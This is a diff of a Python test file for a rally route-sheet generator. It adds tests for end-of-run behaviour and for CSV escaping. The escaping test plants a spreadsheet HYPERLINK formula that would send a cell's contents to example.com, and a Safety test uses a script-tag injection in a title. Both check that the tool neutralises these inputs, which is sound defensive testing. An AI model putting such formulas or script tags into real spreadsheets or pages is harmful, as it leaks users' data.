@@ -263,8 +263,7 @@ class Sheet(SheetTest):
 
 class PlanWarnings(SheetTest):
     """A table of plans, each with one planted problem, against the findings they give. The plans
-    are kept in tests/plans, made by plan() from SOUND with one text changed (their names say which),
-    so that the unit tests hold both sheet renderers to each other on them too."""
+    are kept in tests/plans, made by plan() from SOUND with one text changed (their names say which)."""
 
     CASES = [
         ("sound plan", "sound", {}, []),
@@ -306,9 +305,11 @@ class PlanWarnings(SheetTest):
          ["Check 2: fuel dump 1 has no position, before or after the check."]),
         ("grade at two checks", "grade-finishes-twice", {},
          ["Grade A finishes at Check 4 and already at Check 2."]),
-        ("opens before the check before", "opens-before-the-check-before", {},
-         ["Check 3 opens at 07:00 in the document, but at 10:00 by its distance and speed.",
-          "Check 3 opens at 07:00, before Check 2 (09:20)."]),
+        # The sheet's times are the schedule's, not what the document stores.
+        ("opening time stored wrong", "opening-time-stored-wrong", {},
+         ["Check 3 opens at 07:00 in the document, but at 10:00 by its distance and speed."]),
+        ("distance below zero", "distance-below-zero", {},
+         ["Check 3 is -20 km from Check 2, closer than 5 km.", "Check 3 opens at 08:41, before Check 2 (09:20)."]),
     ]
 
     def test_each_planted_problem_gives_its_findings(self):
@@ -404,6 +405,18 @@ class Csv(SheetTest):
         self.assertNotIn("Closes", self.read("plain.csv").decode())
 
 
+    def test_formulas_stay_text_and_numbers_stay_numbers(self):
+        # What a spreadsheet would run, in the cells an organiser types.
+        link = '=HYPERLINK("http://example.com/?"&A1,"Click")'
+        document = plan([{"distance": "-5", "tt": "@SUM(A1)"}, {"grade": "+A"}]).replace(
+            "Point 1", link.replace("&", "&amp;").replace('"', "&quot;")).replace("Point 2", "-x")
+        self.write("plan.xml", document)
+        self.assertEqual(0, self.sheet("--csv", "plan.xml").returncode)
+        records = list(csv.reader(io.StringIO(self.read("plan.csv").decode("utf-8"), newline="")))
+        self.assertEqual(["Check 1", "'" + link, "-5", "-5", "'@SUM(A1)"], [records[2][i] for i in (0, 1, 3, 4, 12)])
+        self.assertEqual(["'-x", "'+A"], [records[3][1], records[3][14]])
+
+
 class Safety(SheetTest):
     def test_hostile_title_stays_text(self):
         sheet = self.make(plan(SOUND, title="a\\\"b&lt;/style&gt;&lt;script&gt;x()&lt;/script&gt;"))
@@ -427,15 +440,14 @@ class Safety(SheetTest):
 
 @unittest.skipUnless(ON_WINE and os.path.exists(LINUX_SHEET), "needs the Windows build and the Linux one")
 class SameOnBothPlatforms(SheetTest):
-    """rallyplan-sheet.exe makes the very sheet the Linux program makes; the stylesheet through
-    MSXML (--xslt) shows the same text."""
+    """rallyplan-sheet.exe makes the very sheet the Linux program makes, from the same C++."""
 
     ACCENTED = "Carri\u00e8re \u0160 \u0420\u0443\u0441\u00a0\u20ac"
 
     def test_same_sheet_as_on_linux(self):
         self.assertEqual(0, self.run_rallyplan(dozen_check_answers(), "hill.xml").returncode)
         self.write("rallyplan.xml", SAMPLE.replace(b"Quarry Run", self.ACCENTED.encode()))
-        # Texts of blanks only, or beginning with a tab, which MSXML drops unless told to keep them.
+        # Texts of blanks only, or beginning with a tab.
         self.write("blanks.xml", "<event><checks><check><open>8:00</open><location> </location></check>"
                                  "<check><distance>10</distance><average>30</average><time> </time>"
                                  "<location>\t9 </location><fuel position=\"after\"> </fuel></check></checks></event>")
@@ -443,18 +455,62 @@ class SameOnBothPlatforms(SheetTest):
             for args in ([], ["--rows", "3", "--late", "30"], ["--csv"], ["--csv", "--rows", "2"]):
                 with self.subTest(document=document, args=args):
                     self.assertEqual(0, self.sheet(*(args + [document, "wine.out"])).returncode)
-                    self.assertEqual(0, self.sheet(*(args + ["--xslt", document, "msxml.out"])).returncode)
                     linux = subprocess.run([LINUX_SHEET] + args + [document, "linux.out"], cwd=self.folder,
                                            stdout=subprocess.DEVNULL, timeout=120)
                     self.assertEqual(0, linux.returncode)
-                    ours, msxml = self.read("wine.out"), self.read("msxml.out")
+                    ours = self.read("wine.out")
                     self.assertTrue(ours == self.read("linux.out"), first_difference(self.read("linux.out"), ours))
-                    if "--csv" in args:
-                        self.assertTrue(ours == msxml, first_difference(msxml, ours))
-                    else:
-                        self.assertEqual(sheet_text(msxml), sheet_text(ours))
-                        if document == "rallyplan.xml":
-                            self.assertIn(self.ACCENTED.encode(), ours)
+                    if document == "rallyplan.xml" and "--csv" not in args:
+                        self.assertIn(self.ACCENTED.encode(), ours)
+
+
+class EndOfRun(SheetTest):
+    """A normal run ends with the route sheet beside the document, in the viewer."""
+
+    def test_the_sheet_is_written_and_shown(self):
+        answers = dozen_check_answers()
+        result = self.run_rallyplan(answers, "hill.xml")
+        self.assertEqual((0, b""), (result.returncode, result.stderr))
+        self.assertShown("hill.html")
+        # The dialogue is as it was: the sheet adds nothing to it.
+        self.assertNotIn("sheet", result.stdout.decode())
+        self.assertEqual(["hill.html", "hill.xml"], sorted(os.listdir(self.folder)))
+        # The very sheet rallyplan-sheet makes of the saved document.
+        shown = self.read("hill.html")
+        self.assertEqual(0, self.sheet("hill.xml", "again.html").returncode)
+        self.assertEqual(self.read("again.html"), shown)
+        opens = [row[7] for row in self.tables("hill.html").tables["checks"][1:]]
+        self.assertEqual(re.findall(r" Check opens at (\d\d:\d\d)", result.stdout.decode()), opens[1:])
+
+    def test_a_sheet_that_cannot_be_written_shows_the_document(self):
+        os.mkdir(self.path("hill.html"))
+        self.write("plan.html", SAMPLE)
+        cases = [("hill.xml", "hill.html"), ("plan.html", "plan.html")]
+        for document, sheet in cases:
+            with self.subTest(document):
+                if os.path.exists(self.viewer_log):
+                    os.remove(self.viewer_log)
+                result = self.run_rallyplan(["", "", "", "8:30", "", "", "", ""], document)
+                self.assertEqual(0, result.returncode)
+                errors = result.stderr.decode().splitlines()
+                self.assertEqual(1, len(errors), errors)
+                self.assertTrue(errors[0].startswith("Could not write the route sheet '%s': " % sheet), errors)
+                self.assertTrue(errors[0].endswith("; showing the document instead."), errors)
+                self.assertShown(document)
+                self.assertIn(b"<open>8:30</open>", self.read(document))
+        self.assertTrue(os.path.isdir(self.path("hill.html")))
+
+    def test_the_early_end_writes_no_sheet(self):
+        self.write("hill.xml", SAMPLE)
+        result = self.run_rallyplan(["", "", "", ""], "hill.xml")
+        self.assertEqual((0, b""), (result.returncode, result.stderr))
+        self.assertIsNone(self.viewer_calls(expect_call=False))
+        self.assertEqual(["hill.xml"], os.listdir(self.folder))
+        # Its sheet says the start check is gone, and starts from the check after it.
+        sheet = self.make(self.read("hill.xml").decode())
+        self.assertEqual(["No start check: the first check, Check 1, has a distance, as the checks after the start "
+                          "have; a run ended at its start time removes the start check. The schedule starts from "
+                          "Check 1."], sheet.items["warnings"])
 
 
 class Errors(SheetTest):
@@ -521,7 +577,7 @@ class CommandLine(SheetTest):
             (["-x", "plan.xml"], "unknown option '-x'"),
             (["plan.xml", "--colour"], "unknown option '--colour'"),
             (["-v", "plan.xml"], "unknown option '-v'"),
-            (["--rows", "five", "plan.xml"], "--rows takes a whole number from 0 to 999, not 'five'"),
+            (["--rows", "five", "plan.xml"], "--rows takes a whole number from 0 to 500, not 'five'"),
             (["--late=", "plan.xml"], "--late takes a whole number"),
             (["--first-row", "2", "plan.xml"], "--first-row takes a whole number from 0 to 1"),
             ([], "no document named"),
